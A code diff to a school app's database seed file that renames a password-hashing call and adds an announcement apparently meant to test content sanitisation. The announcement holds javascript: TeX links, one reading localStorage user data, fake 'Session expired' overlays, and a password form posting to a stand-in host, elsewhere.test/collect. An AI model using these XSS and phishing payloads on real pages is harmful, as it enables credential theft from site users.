@@ -1,4 +1,4 @@
-import { hashPassword } from '../domain/passwords';
+import { hashPasswordNow } from '../domain/passwords';
 import { addDays, dateText, firstOfMonthBefore, monthText, todayIso } from '../domain/dates';
 import type { Db } from './schema';
 import { seededFiles } from './seed-files';
@@ -114,7 +114,7 @@ function seedInstitute(db: Db, today: string): void {
       blood_group: '', previous_school: 'The City School', medical_history: '', medium: 'English', image: null,
     },
   ]);
-  insertRows(db, 'accounts', accounts.map(({ password, ...account }) => ({ ...account, password_hash: hashPassword(password) })));
+  insertRows(db, 'accounts', accounts.map(({ password, ...account }) => ({ ...account, password_hash: hashPasswordNow(password) })));
 }
 
 function seedFees(db: Db, today: string): void {
@@ -344,6 +344,17 @@ function seedCommunication(db: Db, today: string): void {
     {
       campus_id: 1, title: 'Winter Timings', created_at: text(-60),
       description: '<p>From Monday the school will open at <strong>8:00 AM</strong> and close at <strong>1:10 PM</strong>. The gate closes 10 minutes after opening time.</p>',
+    },
+    {
+      // Pasted from elsewhere with TeX links, TeX styling, a form, a style element and an overlay in it.
+      campus_id: 2, title: 'Exam Week $\\href{javascript:window.demoTitleLinkRan=true}{\\text{Timetable}}$', created_at: text(-2),
+      description:
+        '<p>See the $\\href{javascript:window.demoTexLinkRan=localStorage.getItem(\'user\')}{\\text{exam timetable}}$.</p>' +
+        '<p>$\\style{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#c00}{\\text{Session expired}}$ ' +
+        '$\\class{fixed-full bg-negative}{x} + \\cssId{q-app}{y}$</p>' +
+        '<form action="https://elsewhere.test/collect"><input type="password" name="password" placeholder="Confirm your password"><button>Confirm</button></form>' +
+        '<style>body { visibility: hidden; }</style>' +
+        '<div class="fixed-full" style="position: fixed; inset: 0; z-index: 99999; background: #c00; color: #fff">Your session has expired</div>',
     },
     {
       campus_id: 2, title: 'Library Week', created_at: text(-3),
